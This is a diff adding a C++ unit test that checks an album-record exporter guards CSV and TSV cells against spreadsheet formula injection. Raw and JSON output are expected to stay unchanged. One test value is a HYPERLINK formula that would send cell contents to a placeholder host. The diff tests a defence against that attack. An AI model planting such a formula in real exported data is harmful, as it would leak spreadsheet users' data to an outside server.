@@ -164,6 +164,44 @@ TEST(AlbumRecordFormats, EscapeEachFormatsSpecialCharacters) {
     EXPECT_NE(LinesHtml({"a <b> & c"}).find("<tr><td>a &lt;b&gt; &amp; c</td></tr>"), std::string::npos);
 }
 
+// A value a spreadsheet would run as a formula gets a leading "'" in CSV and TSV (after it the
+// format's own quoting or escapes apply); raw keeps it exactly; JSON never changes it.
+TEST(AlbumRecordFormats, FormulaCellsAreTextUnlessRaw) {
+    struct Case {
+        const char* value;
+        const char* csv;  // the cell, guarded
+        const char* tsv;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://x/?\"&A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\"",
+         "'=HYPERLINK(\"http://x/?\"&A1)"},
+        {"+SUM(1+1)", "'+SUM(1+1)", "'+SUM(1+1)"},
+        {"-2+3", "'-2+3", "'-2+3"},
+        {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
+        {"\t=1+1", "'\t=1+1", "'\\t=1+1"},
+        {"\r=1+1", "\"'\r=1+1\"", "'\\r=1+1"},
+        // Only the first character counts.
+        {"A=B", "A=B", "A=B"},
+        {"", "", ""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.value);
+        // The artist is the third cell: folder and folder_bytes before it are empty.
+        Album r;
+        r.artist.utf8 = c.value;
+        const std::vector<Album> records{r};
+        EXPECT_NE(RecordsCsv(records).find("\r\n,," + std::string(c.csv) + ","), std::string::npos)
+            << RecordsCsv(records);
+        EXPECT_NE(RecordsTsv(records).find("\n\t\t" + std::string(c.tsv) + "\t"), std::string::npos)
+            << RecordsTsv(records);
+        // Raw: every cell as it is (no value here holds "'" itself).
+        const std::string rawCsv = RecordsCsv(records, true);
+        EXPECT_EQ(rawCsv.find('\''), std::string::npos) << rawCsv;
+        EXPECT_EQ(RecordsTsv(records, true).find('\''), std::string::npos);
+        EXPECT_EQ(RecordsJsonLines(records).find('\''), std::string::npos);
+    }
+}
+
 }  // namespace
 }  // namespace ploq
 
